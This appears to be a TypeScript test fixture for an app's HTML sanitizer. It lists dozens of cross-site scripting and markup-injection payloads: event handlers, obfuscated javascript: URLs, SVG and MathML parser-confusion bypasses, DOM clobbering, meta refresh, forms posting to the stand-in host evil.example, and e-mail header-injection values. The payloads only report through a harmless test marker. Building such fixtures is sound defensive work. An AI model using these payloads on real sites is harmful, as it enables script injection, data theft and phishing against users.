/**
 * Markup that tries to run script, load something from elsewhere or take over the page, one
 * entry per trick, for the app's sanitizer and its browser tests. Every payload that manages to
 * run calls `__xss(name)`, so a test can tell which one got through; remote addresses point at
 * `evil.example`, which no test lets a request reach.
 */
export interface HostileMarkup {
  /**
   * Serves as label and as the argument of the reporting call, so it must be unique for a test to
   * tell payloads apart. It goes unescaped into a quoted script string, into attributes and into
   * the text of hostileDocument, so keep it to plain words without quotes, angle brackets or
   * ampersands.
   */
  name: string;
  markup: string;
}

/**
 * Builds the call that a payload makes when it runs. The name stands in single quotes because most
 * payloads place the call inside an attribute with double quotes, which a double quote here would
 * end too early. For 'p onclick' the result is __xss('p onclick').
 */
const call = (name: string): string => `__xss('${name}')`;

/**
 * Each entry pairs a name with a function that puts the reporting call into its markup; functions
 * without a parameter return fixed text. Unclosed elements, wrong nesting, odd letter case and
 * stray characters are the point of many entries, so formatting or repairing the markup would
 * remove the case it tests. In 'javascript tab inside' the escape becomes a real tab, whereas the
 * entities in neighbouring entries stay as written until the HTML parser decodes them. URL parsing
 * drops tabs and newlines, ignores leading blanks and control characters and does not care about
 * the case of the scheme.
 */
const entries: [string, (run: string) => string][] = [
  // Script and event handlers
  ['script element', (run) => `<script>${run}</script>`],
  ['script with src', () => `<script src="https://evil.example/x.js"></script>`],
  ['img onerror', (run) => `<img src=x onerror="${run}">`],
  ['svg onload', (run) => `<svg onload="${run}"></svg>`],
  ['body onload', (run) => `<body onload="${run}">`],
  ['details ontoggle', (run) => `<details open ontoggle="${run}">x</details>`],
  ['autofocus onfocus', (run) => `<input autofocus onfocus="${run}">`],
  ['p onclick', (run) => `<p onclick="${run}">Klick</p>`],
  ['marquee onstart', (run) => `<marquee onstart="${run}">x</marquee>`],
  ['uppercase handler', (run) => `<IMG SRC=x ONERROR="${run}">`],
  ['handler after slash', (run) => `<img/src=x/onerror="${run}">`],
  // javascript: and friends
  ['javascript href', (run) => `<a href="javascript:${run}">Link</a>`],
  ['javascript mixed case', (run) => `<a href="JaVaScRiPt:${run}">Link</a>`],
  ['javascript entity', (run) => `<a href="&#106;avascript:${run}">Link</a>`],
  ['javascript hex entity', (run) => `<a href="&#x6A;&#x61;vascript:${run}">Link</a>`],
  ['javascript tab inside', (run) => `<a href="java\tscript:${run}">Link</a>`],
  ['javascript newline entity', (run) => `<a href="java&#10;script:${run}">Link</a>`],
  ['javascript leading control', (run) => `<a href="\u0001javascript:${run}">Link</a>`],
  ['javascript leading blanks', (run) => `<a href="   javascript:${run}">Link</a>`],
  ['javascript colon entity', (run) => `<a href="javascript&colon;${run}">Link</a>`],
  ['vbscript href', () => `<a href="vbscript:msgbox(1)">Link</a>`],
  ['data html href', (run) => `<a href="data:text/html,<script>${run}</script>">Link</a>`],
  ['data base64 href', () => `<a href="data:text/html;base64,PHNjcmlwdD5fX3hzcygnYjY0Jyk8L3NjcmlwdD4=">Link</a>`],
  ['protocol-relative href', () => `<a href="//evil.example/">Link</a>`],
  ['relative href', () => `<a href="/feed">Link</a>`],
  ['formaction javascript', (run) => `<form><button formaction="javascript:${run}">Los</button></form>`],
  ['xlink href', (run) => `<svg><a xlink:href="javascript:${run}"><text x="20" y="20">x</text></a></svg>`],
  // SVG and MathML namespace confusion
  ['svg script', (run) => `<svg><script>${run}</script></svg>`],
  ['svg animate href', (run) => `<svg><a><animate attributeName="href" values="javascript:${run}"/><text y="20">x</text></a></svg>`],
  ['svg foreignObject', (run) => `<svg><foreignObject><img src=x onerror="${run}"></foreignObject></svg>`],
  ['math mtext table', (run) => `<math><mtext><table><mglyph><style><img src=x onerror="${run}">`],
  ['math annotation-xml', (run) => `<math><annotation-xml encoding="text/html"><img src=x onerror="${run}"></annotation-xml></math>`],
  ['svg style breakout', (run) => `<svg></p><style><a id="</style><img src=x onerror=${run}>">`],
  ['math style in mi', (run) => `<math><mi><style><img src=x onerror="${run}"></style></mi></math>`],
  // Parser differentials
  ['noscript', (run) => `<noscript><p title="</noscript><img src=x onerror=${run}>"></noscript>`],
  ['template', (run) => `<template><img src=x onerror="${run}"></template>`],
  ['nested forms', (run) => `<form><math><mtext></form><form><mglyph><style></math><img src=x onerror="${run}">`],
  ['style in table', (run) => `<table><style><img src=x onerror="${run}"></style></table>`],
  ['textarea breakout', (run) => `<textarea></textarea><img src=x onerror="${run}"></textarea>`],
  ['title breakout', (run) => `<title><img src=x onerror="${run}"></title>`],
  ['comment breakout', (run) => `<!--><img src=x onerror="${run}">-->`],
  ['cdata', (run) => `<![CDATA[><img src=x onerror="${run}">]]>`],
  ['xmp', (run) => `<xmp><img src=x onerror="${run}"></xmp>`],
  ['noembed', (run) => `<noembed><img title="</noembed><img src=x onerror=${run}>"></noembed>`],
  ['template expression', () => `<p>{{constructor.constructor('__xss("template")')()}}</p>`],
  // DOM clobbering
  ['clobber by id', () => `<a id="__xss" href="https://evil.example/">x</a><img id="location">`],
  ['clobber by name', () => `<form name="cookie"></form><img name="getElementById"><a name="defaultView">x</a>`],
  ['clobber form attributes', () => `<form id="config"><input name="hubBaseUrl" value="https://evil.example"></form>`],
  // Frames, documents, refresh, base
  ['iframe srcdoc', (run) => `<iframe srcdoc="<script>parent.${run}</script>"></iframe>`],
  ['iframe src', (run) => `<iframe src="javascript:parent.${run}"></iframe>`],
  ['frameset', () => `<frameset><frame src="https://evil.example/"></frameset>`],
  ['meta refresh', () => `<meta http-equiv="refresh" content="0;url=https://evil.example/">`],
  ['meta refresh javascript', (run) => `<meta http-equiv="refresh" content="0;url=javascript:${run}">`],
  ['meta policy', () => `<meta http-equiv="Content-Security-Policy" content="script-src *">`],
  ['base href', () => `<base href="https://evil.example/">`],
  ['object data', () => `<object data="https://evil.example/x.swf"></object>`],
  ['embed src', () => `<embed src="https://evil.example/x.swf">`],
  ['portal', () => `<portal src="https://evil.example/"></portal>`],
  // Style and CSS
  ['style element url', () => `<style>body{background:url(https://evil.example/pixel.png)}</style>`],
  ['style attribute url', () => `<p style="background-image:url('https://evil.example/pixel.png')">x</p>`],
  ['style import', () => `<style>@import 'https://evil.example/x.css';</style>`],
  ['css expression', (run) => `<p style="width:expression(${run})">x</p>`],
  ['link stylesheet', () => `<link rel="stylesheet" href="https://evil.example/x.css">`],
  ['link prefetch', () => `<link rel="prefetch" href="https://evil.example/track">`],
  // Remote resources (tracking pixels)
  ['img remote', () => `<img src="https://evil.example/pixel.png">`],
  ['img srcset', () => `<img srcset="https://evil.example/a.png 1x, https://evil.example/b.png 2x">`],
  ['picture source', () => `<picture><source srcset="https://evil.example/p.png"><img src="https://evil.example/q.png"></picture>`],
  ['video poster', () => `<video poster="https://evil.example/poster.png" src="https://evil.example/v.mp4"></video>`],
  ['audio source', () => `<audio autoplay><source src="https://evil.example/a.mp3"></audio>`],
  ['track', () => `<video><track src="https://evil.example/t.vtt"></video>`],
  ['input image', () => `<input type="image" src="https://evil.example/i.png">`],
  ['table background', () => `<table background="https://evil.example/bg.png"><tr><td>x</td></tr></table>`],
  ['svg image', () => `<svg><image href="https://evil.example/i.png"/></svg>`],
  ['svg use', () => `<svg><use href="https://evil.example/s.svg#x"/></svg>`],
  // Forms
  ['form action', () => `<form action="https://evil.example/steal" method="post"><input name="q"><button>Senden</button></form>`],
  ['button form', () => `<button form="x" formaction="https://evil.example/">x</button>`],
  // Link targets
  ['link with own target', () => `<a href="https://example.org/" target="_self" rel="opener">Seite</a>`],
];

/**
 * Built once when the module loads, in the order of the entries. The same name goes into the call
 * and into the record, so a test can compare what was reported with the record it loaded.
 */
export const hostileMarkup: readonly HostileMarkup[] = entries.map(([name, make]) => ({ name, markup: make(call(name)) }));

/** All payloads in one document, each in a paragraph of its own. */
export function hostileDocument(): string {
  // Puts the name in front of each payload as visible text, which helps to find the entry in a
  // rendered page. Some payloads leave elements open, as 'nested forms' does, so the parser may
  // place later entries inside an earlier one. A payload can therefore behave differently here
  // than when loaded alone, and the order of the entries has a part in the result. Test single
  // entries through hostileMarkup when the outcome of one trick matters.
  return hostileMarkup.map(({ name, markup }) => `<div><p>${name}</p>${markup}</div>`).join('\n');
}

/** Values for fields that the app turns into links or text (phones, e-mails, addresses, link records). */
export const hostileLinkValues = {
  phones: ['javascript:__xss("tel")', '+49 30 1234;ext=9#frag', 'tel:+49301234?x=<script>', '0800 FLOWERS'],
  emails: ['anna@example.de?cc=eve@evil.example', 'anna@example.de,eve@evil.example', 'anna@example.de\r\nBcc: eve@evil.example', 'javascript:__xss("mail")//@x.de'],
  hrefs: ['javascript:__xss("link")', ' JAVASCRIPT:__xss("link-case")', 'data:text/html,<script>__xss("link-data")</script>', 'vbscript:x', '//evil.example/', 'https://example.org/ok'],
  text: `<img src=x onerror="__xss('text field')">"><script>__xss('text field 2')</script>`,
};
